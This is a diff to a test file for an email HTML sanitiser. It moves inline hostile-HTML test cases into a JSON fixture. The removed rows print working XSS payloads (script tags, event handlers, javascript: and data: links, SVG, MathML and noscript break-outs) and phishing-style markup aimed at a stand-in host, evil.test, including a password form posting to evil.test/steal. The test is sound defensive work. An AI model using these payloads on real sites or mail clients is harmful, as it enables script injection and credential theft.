@@ -2,6 +2,7 @@
 // jsdom parses HTML as browsers do; the sanitiser's safety rests on that parse.
 import { describe, expect, it } from 'vitest'
 import { sanitizeEmailHtml } from './sanitizeEmailHtml'
+import hostileMail from './testdata/hostileMail.json'
 
 function parse(html: string): Document {
   return new DOMParser().parseFromString(`<!DOCTYPE html><body>${html}`, 'text/html')
@@ -31,29 +32,7 @@ function activeParts(html: string): string[] {
 }
 
 describe('hostile message HTML', () => {
-  it.each([
-    ['a script element', '<p>hi</p><script>parent.pwned = 1</script>', '<p>hi</p>'],
-    ['a script split by a comment', '<scr<!-- -->ipt>alert(1)</script>', ''],
-    ['an image error handler', '<img src="x" onerror="parent.pwned=1">', '<img src="x">'],
-    ['handlers on body and text elements', '<body onload="x()"><b onclick="x()" onmouseover="y()">b</b></body>', '<b>b</b>'],
-    ['a javascript: link', '<a href="javascript:parent.pwned=1">x</a>', 'x</a>'],
-    ['a javascript: link in mixed case with entities and blanks', '<a href=" JaVa&#x09;ScRiPt&colon;alert(1)">x</a>', 'x</a>'],
-    ['a vbscript: link', '<a href="vbscript:msgbox(1)">x</a>', 'x</a>'],
-    ['a data: document link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>', 'x</a>'],
-    ['a javascript: table background', '<table background="javascript:alert(1)"><tr><td>x</td></tr></table>', '<td>x</td>'],
-    ['a form with fields', '<form action="https://evil.test/steal"><input name="password"><button>Log in</button></form>', 'Log in'],
-    ['a base element', '<base href="https://evil.test/"><a href="page">x</a>', 'href="page"'],
-    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test/">text', 'text'],
-    ['frames, objects and embeds', '<iframe src="https://evil.test/"></iframe><object data="x.swf"></object><embed src="x.swf">', ''],
-    ['an SVG with script and handler', '<svg onload="alert(1)"><script>alert(2)</script><a xlink:href="javascript:alert(3)"><text>t</text></a></svg>', ''],
-    ['a MathML link', '<math><mtext><a href="javascript:alert(1)">m</a></mtext><maction actiontype="statusline" xlink:href="javascript:alert(2)">n</maction></math>', ''],
-    ['a noscript attribute break-out', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>', ''],
-    ['a style break-out inside SVG', '<svg><style><img src=x onerror=alert(1)></style></svg>', ''],
-    ['a template', '<template><img src=x onerror=alert(1)></template>', ''],
-    ['a stylesheet link', '<link rel="stylesheet" href="https://evil.test/x.css">text', 'text'],
-    ['a customised built-in element', '<p is="evil-paragraph">x</p>', '>x</p>'],
-    ['a Word element with handler attributes', '<o:p onclick="alert(1)" class="MsoNormal">x</o:p>', '<o:p class="MsoNormal">x</o:p>'],
-  ])('%s cannot act', (_name, html, kept) => {
+  it.each(hostileMail.map((row) => [row.name, row.html, row.kept]))('%s cannot act', (_name, html, kept) => {
     const clean = sanitizeEmailHtml(html)
     expect(activeParts(clean)).toEqual([])
     expect(clean).toContain(kept)
